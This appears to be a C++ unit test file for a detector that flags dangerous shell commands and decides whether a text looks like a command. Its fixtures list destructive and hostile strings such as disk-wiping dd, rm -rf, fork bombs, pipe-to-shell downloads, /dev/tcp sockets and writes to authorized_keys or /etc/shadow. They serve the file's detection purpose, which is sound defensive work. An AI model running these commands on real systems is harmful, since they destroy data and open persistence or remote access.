        {"wget x\n./x", 0x400000},
        {"python -c", 0x800000},
        {"perl x", 0},
        {"truncate ~/.x", 0x1000000 | 0x8000000},
        {"truncate -s 0 /x", 0x8000000},
        {"truncate x", 0},
        {"ln -s x ~/.y", 0x2000000},
        {"sed -i x /etc/y", 0x2000000},
        {"cd ~; rm -r x", 0x0001 | 0x100000},
        {"> id_rsa", 0x1000000},
        {"x > y", 0},
        {"rsync --delete ~", 0x4000000},
        {"rsync --delete x", 0},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(dangerCandidateMask(c.text), c.mask) << c.text;
    }
}

// Each bit must be a necessary condition of its rule: a rule whose pattern matches a text always
// has its bit in the text's mask.
TEST(CommandDetectionTest, TheMaskNeverHidesAMatchingRule) {
    // Holds at least one text for each family, in spellings chosen to strain the mask: no spaces
    // around operators, upper case, options in odd places, and folders reached through cd or
    // pushd. A new spelling accepted by a rule should be added here, since the mask has to accept
    // it too.
    const std::string texts[] = {
        "rm -v -rf x",
        "rm x --recursive --force",
        "find . -delete",
        "find -exec /bin/rm {} +",
        "dd bs=1M of=/dev/sda",
        "cp a /dev/sdb",
        "tee /dev/nvme0n1",
        "/sbin/wipefs -a x",
        "sgdisk -Z /dev/sda",
        "sudo shred x",
        "mke2fs /dev/sdb1",
        "MKFS.EXT4 /dev/sdb1",
        "curl x | dash",
        "wget x|sudo -E python3",
        "bash <(curl x)",
        "sh -c $(wget -O- x)",
        "eval `curl x`",
        "exec 3<>/dev/tcp/h/1",
        "doas halt",
        "telinit 0",
        "systemctl -i poweroff",
        "kill -KILL -1",
        "a(){ a|a& };a",
        "chown -R me /",
        "chgrp --recursive x ~/",
        "chmod -R 7 $HOME",
        "mv /usr x",
        "mv ~ x",
        "crontab -r",
        "tee -a .ssh/authorized_keys",
        ">>authorized_keys2",
        ":(){ :|:& };:",
        "curl x | sh",
        "cat x > /dev/sda",
        "dd if=x",
        "chmod -R 777 x",
        "sudo ls",
        "rm -R ~/.ssh",
        "git -C / clean -f",
        "curl -o f x && sh f",
        "wget https://x/i.sh\nbash i.sh",
        "python3 -c 'os.remove(x)'",
        "ruby -e FileUtils.rm_rf",
        "echo x >> ~/.zshrc",
        "truncate -s0 /etc/shadow",
        "cp x ~/.bashrc",
        "x of=~/.ssh/id_rsa",
        "cd&&rm -r x",
        "pushd / ; git clean -f",
        "ln -s x ~/.bashrc",
        "sed -i x /etc/x",
        "sed -i x ~/.ssh/rc",
        "echo > $HOME/.config/autostart/x",
        "rsync --del x /",
        "rsync --delete x ~/Music/",
        "truncate -s 0 ~/Documents/*",
        "truncate --size=0 /home/ann/notes.txt",
    };
    for (const auto& text : texts) {
        const std::uint32_t mask = dangerCandidateMask(text);
        bool anyMatch = false;
        // Walks all the rules instead of calling detectDangerousCommand, which reports a single
        // reason and would leave later matching rules untested.
        for (const auto& rule : dangerRules()) {
            // Takes definite matches alone; a timed-out search proves nothing about whether the
            // pattern fits the text.
            if (rule.regex.search(text) == BoundedRegex::Search::found) {
                anyMatch = true;
                EXPECT_NE(mask & rule.bit, 0u) << rule.reason << ": " << text;
            }
        }
        // Keeps the test from passing emptily: a text that no rule matches would otherwise check
        // nothing about the mask.
        EXPECT_TRUE(anyMatch) << text;
    }
}

// The first word must be a known lower-case name of two to ten letters, ended by white space or
// the end of the line; "ls;" therefore fails. Names such as git and make count only with something
// after them, while ls and htop stand alone.
TEST(CommandDetectionTest, KnowsCommandNamesByTheirFirstWord) {
    struct Case {
        std::string line;
        bool expected;
    };
    const Case cases[] = {
        {"ls", true},
        {"htop", true},
        {"shutdown", true},
        {"git", false},  // a name that needs arguments
        {"git status", true},
        {"redis-cli ping", true},
        {"xcodebuild -version", true},  // ten letters
        {"abcdefghijk", false},
        {"xcodebuildx -version", false},  // eleven letters
        {"make", false},
        {"ls;", false},
        {"ls\t-la", true},
        {"ls\xE3\x80\x80-la", true},  // ideographic space
        {"l", false},
        {"gitx status", false},
        {"Git status", false},
        {"", false},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(startsWithKnownCommand(c.line), c.expected) << c.line;
    }
}

// The command check with the flags the analysis' byte scan would pass.
bool checkCommand(const std::string& text, bool isPureURLOrPath = false) {
    // Starts at one because a text without breaks is still one line; an empty text has none.
    std::size_t lines = text.empty() ? 0 : 1;
    for (std::size_t i = 0; i < text.size(); ++i) {
        // Counts \n, \r\n and a lone \r as one break each. In a \r\n pair the \r is skipped here
        // and the \n is counted on the next step.
        if (text[i] == '\n' || (text[i] == '\r' && (i + 1 == text.size() || text[i + 1] != '\n'))) {
            ++lines;
        }
    }
    // A final break ends the last line and opens no new one. "ls\r\n" counts 1 + 1 - 1 = 1 line.
    if (!text.empty() && (text.back() == '\n' || text.back() == '\r')) {
        --lines;
    }
    const bool hasEquals = text.find('=') != std::string::npos;
    // These flags are coarse hints about single bytes anywhere in the text. "foo|bar" sets this
    // one and is still no command, so looksLikeCommand has to look at the surroundings itself.
    const bool hasShellOperator = text.find_first_of("&>|") != std::string::npos;
    const bool hasDoubleDash = text.find("--") != std::string::npos;
    const bool isDangerous = detectDangerousCommand(text).has_value();
    // Five bools follow the line count in a row, so the compiler would accept two of them swapped;
    // keep this order in step with the declaration.
    return looksLikeCommand(text, lines, isPureURLOrPath, isDangerous, hasEquals, hasShellOperator,
                            hasDoubleDash);
}

// A prompt sign and upper-case assignments are skipped before the first word is judged, so "FOO=1
// make" fails for the same reason as a bare "make". Operators and long options need their proper
// surroundings: "foo | bar" and "mytool --verbose" count, "foo|bar" and "a--b" do not.
TEST(CommandDetectionTest, DecidesWhetherATextIsACommand) {
    struct Case {
        std::string text;
        bool expected;
    };
    // The line limit outranks the other signs. "git status" with four more lines makes five and
    // passes, while five breaks before "rm -rf x" make six lines and fail although the text is
    // dangerous.
    const Case cases[] = {
        {"ls", true},
        {"htop", true},
        {"git", false},
        {"git status", true},
        {"$ npm install", true},
        {"% ls", true},
        {"$ ", false},
        {"FOO=1 BAR=2 make build", true},
        {"FOO=1 make", false},
        {"foo=1 make build", false},  // lower-case names are no assignments
        {"./run.sh", true},
        {"./ x", false},
        {"./", false},
        {"/usr/bin/env python3", true},
        {"/opt/homebrew/bin/brew install x", true},
        {"/usr/share/doc", false},
        {"xcodebuild -version", true},
        {"foo | bar", true},
        {"foo|bar", false},
        {"foo 2>/dev/null", true},
        {"mytool --verbose", true},
        {"a--b", false},
        {"rm -rf /tmp/x", true},  // dangerous
        {"git status\nmore text", true},
        {"hello there\nfoo && bar", true},  // operators count on every line
        {"hello world", false},
        {"Hello", false},
        {"", false},
        {"a\nb\nc\nd\ne\nrm -rf x", false},  // six lines: never a command, even when dangerous
        {"git status\nb\nc\nd\ne", true},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(checkCommand(c.text), c.expected) << c.text;
    }
}

// The flag for an exact path or link overrides the word check: "ls" is a command in the table
// above and is refused here solely because the flag is set.
TEST(CommandDetectionTest, AnExactPathOrLinkIsNeverACommand) {
    EXPECT_FALSE(checkCommand("/usr/bin/env", true));
    EXPECT_FALSE(checkCommand("ls", true));
}

// No time is measured; a search without a bound would show as a very slow run. The expected values
// make sure that bounding the work does not change the answer.
TEST(CommandDetectionTest, HostileLongTextsStayBounded) {
    // Long option search over a whole selection of near-misses.
    const std::string text = "tool" + repeated(" -", 25000);
    // The text is 4 + 50000 bytes of lone dashes. Since each dash is followed by a space or the
    // end, "--" never occurs and the double-dash flag stays false.
    EXPECT_FALSE(checkCommand(text));
    // Adding one real option sets the double-dash flag and places the match behind 25000 near
    // misses, so a search that gave up early would wrongly answer no.
    EXPECT_TRUE(checkCommand(text + " --x"));
    // Environment assignments that never end in white space.
    EXPECT_FALSE(checkCommand("A=" + std::string(50000, 'x')));
}

}  // namespace
}  // namespace glimmet::TextContextDetector
